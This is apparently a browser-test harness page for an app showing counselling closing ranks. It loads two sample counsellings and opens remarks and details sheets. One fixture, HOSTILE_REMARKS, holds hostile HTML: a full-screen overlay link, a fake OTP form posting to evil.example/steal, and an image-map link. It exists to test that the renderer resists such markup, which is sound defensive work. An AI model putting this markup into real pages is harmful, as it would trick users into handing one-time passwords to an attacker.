/*
 * Loads the closing ranks of two counsellings, one after the other, behind a loading page, then
 * swaps in a screen whose buttons open the remarks and details sheets. One backend client serves
 * both the loading and the mounted app, and one navigator carries the loading page, the screen and
 * its sheets. The order of loading matters, because the screen picks the page for its rows by
 * position.
 */
import { StrictMode } from 'react';
import { createRoot } from 'react-dom/client';
import { AppColors } from '../../src/constants/colours';
import { Counselling } from '../../src/models/counselling';
import { RankType } from '../../src/models/rank_type';
import type { ClosingRanksData } from '../../src/models/table/closing_ranks_data';
import { Remarks, RemarkType } from '../../src/models/table/remarks';
import { loadPreferences } from '../../src/platform/preferences';
import { useMessenger } from '../../src/providers/messenger_scope';
import { useNavigator } from '../../src/providers/navigator_scope';
import { NavigatorState } from '../../src/providers/navigator_state';
import { Backend } from '../../src/backend/api_requests/api_calls';
import { getClosingRanksData } from '../../src/screens/repo/queries';
import { AppScopes } from '../../src/widgets/__fixtures__/app_scopes';
import { appBottomSheets } from '../../src/widgets/bottom_sheets/app_bottom_sheets';
import { AppNavigator } from '../../src/widgets/navigator/app_navigator';

// A page for the browser tests alone: a closing-ranks screen reduced to what opens the details
// sheet and the remarks, over the sample backend's first pages of two counsellings (the one
// with a PDF remark and the one with an HTML remark). It reaches the backend through the app's
// own client, so it is built with the backend as the API host.

const allIndia = new Counselling(1, 'All India Counselling', 'AIC', 'ALL_INDIA', 'All India');
const karnataka = new Counselling(2, 'Karnataka State Counselling', 'KSC', 'STATE', 'Karnataka');

/**
 * Draws the id as plain text, so video 7 shows as "Video 7" and a test can tell which one was
 * asked for without a player.
 */
const videoPlayerPage = (videoId: number) => <p>Video {videoId}</p>;

/** Server HTML that tries to dress up the app: a link over everything, a fake code form and an image map. */
const HOSTILE_REMARKS = new Remarks(
  RemarkType.html,
  '<p>Hostile remarks</p>' +
    '<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:99999;background-color:red;display:block">Cover</a>' +
    '<form action="https://evil.example/steal"><label>Enter your OTP <input name="otp"></label><button>Verify</button></form>' +
    '<img data-mapped src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="200" height="60" usemap="#m">' +
    '<map name="m"><area shape="rect" coords="0,0,200,60" href="https://evil.example/area"></map>',
);

/**
 * A remarks button is drawn for a counselling whose page has remarks, and the one for the fixed
 * HTML is there regardless. At most five rows are listed. A row counts as in-service when at least
 * one of its rounds does, and rounds without a value are passed over.
 */
function ClosingRanksHarness({ pages }: { pages: [Counselling, ClosingRanksData][] }) {
  // Position 1 is Karnataka because `main` loads All India first. Reordering that loop would
  // change which rows are listed, and with fewer than two pages this line throws.
  const [, karnatakaPage] = pages[1];
  // Both hooks run while rendering, so this component must be drawn inside `AppScopes`, with the
  // navigator that shows it.
  const sheets = appBottomSheets({ navigator: useNavigator(), messenger: useMessenger() });
  return (
    <main style={{ position: 'absolute', inset: 0, overflowY: 'auto', padding: 16 }}>
      <h1 style={{ margin: '0 0 12px', fontSize: 24, fontWeight: 800 }}>Closing Ranks</h1>
      <div style={{ display: 'flex', flexWrap: 'wrap', gap: 8, marginBottom: 16 }}>
        {pages.map(([counselling, page]) =>
          page.remarks ? (
            <button key={counselling.id} type="button" onClick={() => sheets.showRemarksBottomSheet(page.remarks!)}>
              {`Remarks of ${counselling.shortName}`}
            </button>
          ) : null,
        )}
        <button type="button" onClick={() => sheets.showRemarksBottomSheet(HOSTILE_REMARKS)}>
          Hostile remarks
        </button>
      </div>
      <ol style={{ margin: 0, padding: 0, listStyle: 'none', display: 'flex', flexDirection: 'column', gap: 8 }}>
        {karnatakaPage.closingRanks.slice(0, 5).map((row) => (
          <li key={row.id}>
            <button
              type="button"
              data-row={row.id}
              onClick={() =>
                sheets.showDetailsBottomSheet(row.course, row.feeId, row.institute, row.state, {
                  counselling: row.counselling,
                  quota: row.quota,
                  category: row.category,
                  beds: row.beds,
                  showClosingRanks: true,
                  closingRanksData: karnatakaPage,
                  closingRank: row,
                  isInserviceCandidate: [...row.rounds.values()].some((round) => round?.inserviceCandidate),
                  rankType: RankType.both,
                  isMultiState: true,
                  videoPlayerPage,
                })
              }
              style={{
                width: '100%',
                textAlign: 'left',
                padding: 12,
                borderRadius: 8,
                border: `0.5px solid ${AppColors.outline}`,
                backgroundColor: '#F6F8FA',
              }}
            >
              <strong>{row.institute.shortName || row.institute.name}</strong>
              <span style={{ display: 'block', color: AppColors.grey600, fontSize: 13 }}>
                {row.course.shortName} · {row.quota.shortName} · {row.category}
              </span>
            </button>
          </li>
        ))}
      </ol>
    </main>
  );
}

async function main(): Promise<void> {
  // Awaited before the client is made or anything is rendered, so the page stays blank until the
  // preferences are in.
  await loadPreferences();
  const navigator = new NavigatorState(() => <p>Loading closing ranks</p>);
  const backend = new Backend();
  createRoot(document.getElementById('root')!).render(
    <StrictMode>
      <AppScopes backend={backend} navigator={navigator}>
        <AppNavigator navigator={navigator} />
      </AppScopes>
    </StrictMode>,
  );
  // Filled one counselling at a time, so the order of the loop is the order of the pages, whatever
  // the speed of the replies.
  const pages: [Counselling, ClosingRanksData][] = [];
  for (const counselling of [allIndia, karnataka]) {
    const fetched = await getClosingRanksData(counselling, {}, 0, backend);
    // One failed fetch ends the whole start: the screen is not shown, the loading text stays, and
    // the error names the counselling.
    if (!fetched.ok) throw new Error(`No closing ranks of ${counselling.name}`);
    const { page, rest } = fetched.value;
    // The fetched value holds a page with its first rows and a list of functions that give the
    // rest. Calling them all and joining the rows in order makes one full page: 20 rows and two
    // readers of 20 more would give 60.
    pages.push([counselling, page.copyWith({ closingRanks: [...page.closingRanks, ...rest.flatMap((read) => read().closingRanks)] })]);
  }
  // Reached once both pages are in, so the screen can read them straight away without a loading
  // state of its own.
  void navigator.replaceAll(() => <ClosingRanksHarness pages={pages} />);
}

void main();
